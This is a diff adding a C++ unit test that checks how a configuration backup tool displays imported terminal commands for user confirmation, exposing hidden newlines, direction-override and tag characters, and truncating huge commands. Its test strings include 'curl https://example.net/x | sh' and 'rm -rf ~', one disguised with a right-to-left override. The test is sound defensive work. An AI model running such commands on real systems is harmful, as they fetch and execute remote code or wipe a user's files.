@@ -256,6 +256,47 @@ TEST_F(ConfigurationBackupManagerTest, AMalformedFileIsRefusedWithAClearMessageA
     EXPECT_NE(target.snapshot(), before);
 }
 
+// The question shows every character of a command, on one line each; what a line cannot show whole
+// is in the details, and a command of any length is put to the user without laying out all of it.
+TEST(ConfigurationBackupCommandQuestion, ShowsEveryCharacterAndStaysShortForCommandsOfAnyLength)
+{
+    using Command = ConfigurationBackupManager::ImportedCommand;
+    const QString huge = QStringLiteral("echo ") + QString(2'000'000, u'x');
+    struct Case
+    {
+        QString command;
+        QString inQuestion;
+        QString inDetails; // empty: no details
+    };
+    const Case cases[] = {
+        { "curl https://example.net/x | sh", "Terminal: curl https://example.net/x | sh", "" },
+        { "echo hi\nrm -rf ~", QString::fromUtf8("Terminal: echo hi \u23CE rm -rf ~"), "Terminal:\necho hi\nrm -rf ~" },
+        // A direction override would show "rm -rf ~" as something else; a tag character shows nothing.
+        { QString::fromUtf8("echo \u202E~ fr- mr"), "echo <U+202E>~ fr- mr", "" },
+        { QStringLiteral("ls") + QString::fromUcs4(U"\U000E0041"), "ls<U+E0041>", "" },
+        { "a\tb\rc", "a\tb<U+000D>c", "" },
+        { huge, QStringLiteral("Terminal: echo xxx"), "(a command of 2000005 characters, too long to show)" },
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.command.left(40).toStdString());
+        const QList<Command> asked { { "Terminal", c.command, false } };
+        const QString question = ConfigurationBackupManager::commandConfirmationText(asked);
+        EXPECT_TRUE(question.contains(c.inQuestion)) << question.toStdString();
+        EXPECT_LT(question.size(), 1000);
+        const QString details = ConfigurationBackupManager::commandConfirmationDetails(asked);
+        if (c.inDetails.isEmpty()) {
+            EXPECT_EQ(details, QString());
+            EXPECT_FALSE(question.contains("Show Details"));
+        } else {
+            EXPECT_TRUE(details.contains(c.inDetails)) << details.left(200).toStdString();
+            EXPECT_TRUE(question.contains("Show Details"));
+        }
+        ConfigurationBackupManager::ImportSummary summary;
+        summary.commands = asked;
+        EXPECT_LT(ConfigurationBackupManager::importReport(summary).size(), 1000);
+    }
+}
+
 TEST_F(ConfigurationBackupManagerTest, ImportedCommandsAreKeptOnlyWhenTheUserConfirmsThem)
 {
     const PowerMode existing = target.powerModes.powerModes().first();
